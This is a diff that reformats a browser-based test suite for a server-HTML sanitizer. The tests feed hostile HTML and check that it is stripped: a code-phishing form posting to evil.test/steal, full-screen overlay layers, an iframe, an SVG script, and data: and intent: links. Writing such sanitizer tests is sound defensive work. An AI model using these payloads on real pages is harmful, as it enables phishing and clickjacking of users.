@@ -16,7 +16,8 @@ afterAll(async () => {
   await browser?.close();
 });
 
-const clean = (html: string) => page.evaluate((h) => (window as unknown as { __sanitizeHtml: (x: string) => string }).__sanitizeHtml(h), html);
+const clean = (html: string) =>
+  page.evaluate((h) => (window as unknown as { __sanitizeHtml: (x: string) => string }).__sanitizeHtml(h), html);
 
 describe("server HTML cleaning", () => {
   it.each([
@@ -26,9 +27,17 @@ describe("server HTML cleaning", () => {
     ["an intent: link", `<a href="intent://scan#Intent;end">go</a>`, `<a>go</a>`],
     ["a data: link", `<a href="data:text/html,x">go</a>`, `<a>go</a>`],
     ["a data: picture", `<img src="data:image/png;base64,AAAA">`, `<img>`],
-    ["a fixed full-screen layer", `<div style="position: fixed; inset: 0; z-index: 9999; color: red">x</div>`, `<div style="color: red">x</div>`],
+    [
+      "a fixed full-screen layer",
+      `<div style="position: fixed; inset: 0; z-index: 9999; color: red">x</div>`,
+      `<div style="color: red">x</div>`,
+    ],
     ["sizing and moving style", `<p style="width: 100vw; margin-top: -500px; transform: scale(9)">x</p>`, `<p>x</p>`],
-    ["a code-phishing form", `<form action="https://evil.test/steal" method="post"><input name="code"><button>Send</button></form>after`, `Sendafter`],
+    [
+      "a code-phishing form",
+      `<form action="https://evil.test/steal" method="post"><input name="code"><button>Send</button></form>after`,
+      `Sendafter`,
+    ],
     ["a frame", `<iframe src="https://evil.test"></iframe>ok`, `ok`],
     ["an SVG with a script", `<svg><script>alert(1)</script><circle r="5"></circle></svg>ok`, `ok`],
     ["a style sheet", `<style>body{display:none}</style>ok`, `ok`],
@@ -51,9 +60,13 @@ describe("server HTML cleaning", () => {
       host.innerHTML = `<div data-server-html style="overflow: hidden; position: relative; isolation: isolate; contain: paint; height: 100px"></div><button id="ok" style="position: fixed; bottom: 10px; left: 10px">ok</button>`;
       document.body.appendChild(host);
       const box = host.querySelector("[data-server-html]")!;
-      box.innerHTML = (window as unknown as { __sanitizeHtml: (x: string) => string }).__sanitizeHtml(`<div style="position: fixed; inset: 0; z-index: 2147483647; background: red">cover</div>`);
+      box.innerHTML = (window as unknown as { __sanitizeHtml: (x: string) => string }).__sanitizeHtml(
+        `<div style="position: fixed; inset: 0; z-index: 2147483647; background: red">cover</div>`,
+      );
       (window as unknown as { __taps: number }).__taps = 0;
-      host.querySelector("#ok")!.addEventListener("click", () => ((window as unknown as { __taps: number }).__taps += 1));
+      host
+        .querySelector("#ok")!
+        .addEventListener("click", () => ((window as unknown as { __taps: number }).__taps += 1));
     });
     await page.tap("#ok");
     expect(await page.evaluate(() => (window as unknown as { __taps: number }).__taps)).toBe(1);
